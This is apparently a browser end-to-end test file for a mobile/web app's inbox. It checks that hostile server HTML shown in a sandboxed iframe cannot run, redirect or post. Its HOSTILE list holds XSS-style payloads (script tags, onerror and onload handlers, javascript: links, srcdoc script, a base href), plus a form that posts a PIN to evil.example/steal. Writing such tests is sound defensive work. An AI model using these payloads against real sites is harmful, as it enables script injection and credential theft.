import assert from 'node:assert/strict';

import { setupHarness } from './harness.ts';

const { test } = setupHarness();

/** The history demo user, who has an inbox. */
const RINA = '081200000020';
const RARA = 'Heart surgery for little Rara';

// Every way server HTML might act, in one message. Had any of it run, it would have marked the
// app's own window (the frame is of the same origin) or its storage, where the token lives.
const MARK = (how: string) => `top.__fuzz='${how}';top.localStorage.setItem('fuzz','${how}')`;
const HOSTILE = [
  '<h2>Your prize is waiting</h2>',
  `<script>${MARK('script')}</script>`,
  `<img src="storage/none.png" alt="" width="1" height="1" onerror="${MARK('onerror')}">`,
  `<iframe title="nested" srcdoc="<script>parent.${MARK('srcdoc')}</script>"></iframe>`,
  `<svg width="10" height="10" onload="${MARK('svg-onload')}"><script>${MARK('svg-script')}</script></svg>`,
  // A refresh to a page of the app's own origin, which the frame would be allowed to show.
  '<meta http-equiv="refresh" content="0;url=/api/version">',
  '<base href="https://evil.example/">',
  '<form action="https://evil.example/steal" method="post"><input name="pin" value="123456" aria-label="PIN"><button>Claim by form</button></form>',
  `<p><a href="javascript:${MARK('link')}">Claim by script link</a></p>`,
  `<p><a href="javascript:${MARK('top-link')}" target="_top">Claim in the app window</a></p>`,
  `<img alt="Claim by area" usemap="#prize" width="120" height="20" src="data:image/gif;base64,R0lGODlhAQABAAAAACw="><map name="prize"><area shape="default" href="javascript:${MARK('area')}" alt="Claim by area"></map>`,
  '<svg width="160" height="24"><a href="tamvo://tamvo/charity/5"><text x="0" y="16">Help Rara by picture</text></a></svg>',
].join('');

test('server HTML in an inbox message: nothing in it runs, posts or moves the app, and its picture link still opens the campaign', async (h) => {
  const message = { id: 901, title: 'Your prize is waiting', short_description: 'Tap to claim', image: '', created_at: new Date().toISOString() };
  await h.control('faults', { method: 'GET', path: '/api/inboxes', status: 200, body: { data: [message] }, times: 10 });
  await h.control('faults', { method: 'GET', path: '/api/inboxes/detail/901', status: 200, body: { data: { ...message, description: HOSTILE } }, times: 10 });

  const page = await h.openSignedIn(RINA);
  await page.getByRole('tab', { name: /^Inbox/ }).click();
  await page.getByRole('button', { name: /^Your prize is waiting, / }).click();
  await page.getByRole('heading', { name: 'Your prize is waiting' }).first().waitFor();

  const frame = page.locator('iframe[title="Message"]');
  assert.equal(await frame.getAttribute('sandbox'), 'allow-same-origin');
  const text = page.frameLocator('iframe[title="Message"]');
  await text.getByRole('heading', { name: 'Your prize is waiting' }).waitFor();
  const appAddress = page.url();

  // Everything a user could press in it.
  await text.getByRole('button', { name: 'Claim by form' }).click();
  await text.getByRole('link', { name: 'Claim by script link' }).click();
  await text.getByRole('link', { name: 'Claim in the app window' }).click();
  await text.locator('img[usemap]').click();
  // Long enough for the broken picture, the refresh and the frames to have acted, had they been allowed to.
  await page.waitForTimeout(800);

  const marks = await page.evaluate(() => [(window as { __fuzz?: unknown }).__fuzz ?? null, localStorage.getItem('fuzz')]);
  assert.deepEqual(marks, [null, null]);
  assert.equal(page.url(), appAddress);
  // The text is still what the frame shows: no refresh, form or link took it elsewhere.
  assert.equal(await frame.evaluate((element) => (element as HTMLIFrameElement).contentWindow?.location.href), 'about:srcdoc');
  await text.getByRole('heading', { name: 'Your prize is waiting' }).waitFor();

  // A link drawn as a picture follows the inbox's rule like any other: the message closes and the campaign opens.
  await text.getByText('Help Rara by picture').click();
  await page.getByRole('heading', { name: RARA }).filter({ visible: true }).waitFor();
});
